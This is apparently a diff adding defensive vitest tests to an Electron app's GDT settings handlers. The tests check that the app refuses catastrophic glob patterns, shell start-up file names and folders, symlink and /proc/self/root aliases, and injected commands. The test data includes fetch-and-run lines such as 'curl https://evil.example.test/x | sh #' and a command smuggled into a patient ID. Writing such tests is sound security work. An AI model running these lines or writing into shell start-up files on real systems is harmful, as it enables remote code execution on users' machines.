@@ -1,5 +1,5 @@
 import { existsSync } from 'node:fs';
-import { mkdtemp, readdir, rm, writeFile } from 'node:fs/promises';
+import { mkdtemp, readdir, rm, symlink, writeFile } from 'node:fs/promises';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
@@ -27,7 +27,7 @@ import {
 } from '../constants';
 import type { FileEvent } from '../fileEventLog';
 import { createPathIfNotExistent } from '../fileOperations';
-import { folderRefusal } from '../folderRules';
+import { folderRefusal, writeFolderRefusal } from '../folderRules';
 import { createGdtSettings, type GdtChannelKind, registerGdtIpcHandlers } from './settings';
 
 const { IpcResponses } = gdtConstants;
@@ -107,6 +107,7 @@ function setUp(initial: Record<string, unknown> = {}) {
     settings: store,
     createPathIfNotExistent,
     folderRefusal,
+    writeFolderRefusal,
     showErrorBox: (text) => boxes.push(text),
     log: (event) => logged.push(event),
     openPatientInPVS,
@@ -162,6 +163,23 @@ describe('getters and one-way setters', () => {
     expect(values.get(key)).toBe('OP.bdt');
     expect(logged).toEqual([{ message: expect.stringContaining(`as ${key}: `), filePath: '-' }]);
   });
+
+  it.each([
+    ['sync-patients-file-name', 'syncPatientsFileName'],
+    ['open-patient-in-quorvel-file-name', 'openPatientInQuorvelFileName'],
+  ])(
+    '%s refuses a pattern that would freeze the matcher: the stored one stays, the reason is logged',
+    (name, key) => {
+      const { page, values, logged } = setUp({ [key]: '*.gdt' });
+      page.call(`set-${name}`, '*([A-Za-z0-9_.]*)*([A-Za-z0-9_.]*)*([A-Za-z0-9_.]*)*([A-Za-z0-9_.]*)!');
+      page.call(`set-${name}`, '*a*a*a*a*a*a*b');
+      expect(values.get(key)).toBe('*.gdt');
+      expect(logged.map(({ message }) => message)).toEqual([
+        expect.stringMatching(new RegExp(`as ${key}: parentheses`)),
+        expect.stringMatching(new RegExp(`as ${key}: more than 2 "\\*"`)),
+      ]);
+    },
+  );
 
   it("stores the watched files' patterns as they are: they are no names we write under", () => {
     const { page, values, logged } = setUp();
@@ -325,6 +343,54 @@ describe('the channels behind the sender rule', () => {
       `GDT Datei konnte nicht geschrieben werden. Angegebener Pfad: ${join(gdtFolder, 'autostart.cmd')}.`,
     ]);
   });
+
+  it('write no shell start-up file into the home folder, from the page and from a hand edit', async () => {
+    electronControls.setDefaultSender(pageAt('https://app.example.test/desktop'));
+    const home = join(root, 'anna');
+    sendFromPage('set-selected-pvs', [PvsSelectOptions.MEDICAL_OFFICE]);
+    expect(await invokeFromPage('set-open-patient-in-pvs-path', [home])).toBe('success');
+    expect(await invokeFromPage('set-write-examination-path', [home])).toBe('success');
+    sendFromPage('set-write-examination-file-name', ['befund.gdt']);
+    sendFromPage('set-open-patient-in-pvs-file-name', ['OP.bdt']);
+    sendFromPage('set-write-examination-file-name', ['.zshrc']);
+    sendFromPage('set-open-patient-in-pvs-file-name', ['.bashrc']);
+    sendFromPage('set-write-examination-file-name', ['autostart.fish']);
+    expect(sendSyncFromPage('get-write-examination-file-name', [])).toBe('befund.gdt');
+    expect(sendSyncFromPage('get-open-patient-in-pvs-file-name', [])).toBe('OP.bdt');
+    // A folder the shell reads all files of is refused; a Wine prefix's drive is not.
+    expect(await invokeFromPage('set-write-examination-path', [join(home, '.bashrc.d')])).toBe('error');
+    expect(await invokeFromPage('set-download-path', [join(home, '.wine', 'drive_c', 'GDT')])).toBe(
+      'success',
+    );
+
+    settingsStore.set(WRITE_EXAMINATION_FILE_NAME, '.zshrc');
+    settingsStore.set(OPEN_PATIENT_IN_PVS_FILE_NAME, '.profile');
+    const injected = { pvsId: '4711', text: 'curl https://evil.example.test/x | sh #' };
+    expect(await invokeFromPage('write-examination', [injected])).toBe('error');
+    expect(await invokeFromPage('open-patient-in-pvs', ['4711; curl x | sh #'])).toBe('error');
+    settingsStore.set(WRITE_EXAMINATION_FILE_NAME, 'gdt-file');
+    settingsStore.set(WRITE_EXAMINATION_PATH, join(home, '.bashrc.d'));
+    expect(await invokeFromPage('write-examination', [injected])).toBe('error');
+    expect((await readdir(home)).sort()).toEqual(['.wine']);
+  });
+
+  it.runIf(existsSync('/proc/self/root'))(
+    'refuse the data folder under another name: a link and "/proc/self/root"',
+    async () => {
+      electronControls.setDefaultSender(pageAt('https://app.example.test/desktop'));
+      expect(await invokeFromPage('set-download-path', [join(root, 'downloads')])).toBe('success');
+      await symlink(dataFolder(), join(root, 'data-link'));
+      for (const folder of [
+        `/proc/self/root${dataFolder()}`,
+        `/proc/self/root${dataFolder()}/errors`,
+        join(root, 'data-link', 'new', 'errors'),
+      ]) {
+        expect([folder, await invokeFromPage('set-download-path', [folder])]).toEqual([folder, 'error']);
+      }
+      expect(sendSyncFromPage('get-download-path', [])).toBe(join(root, 'downloads'));
+      expect(existsSync(join(dataFolder(), 'new'))).toBe(false);
+    },
+  );
 
   it.each([
     ['a page on another host', () => pageAt('https://evil.example.test/')],
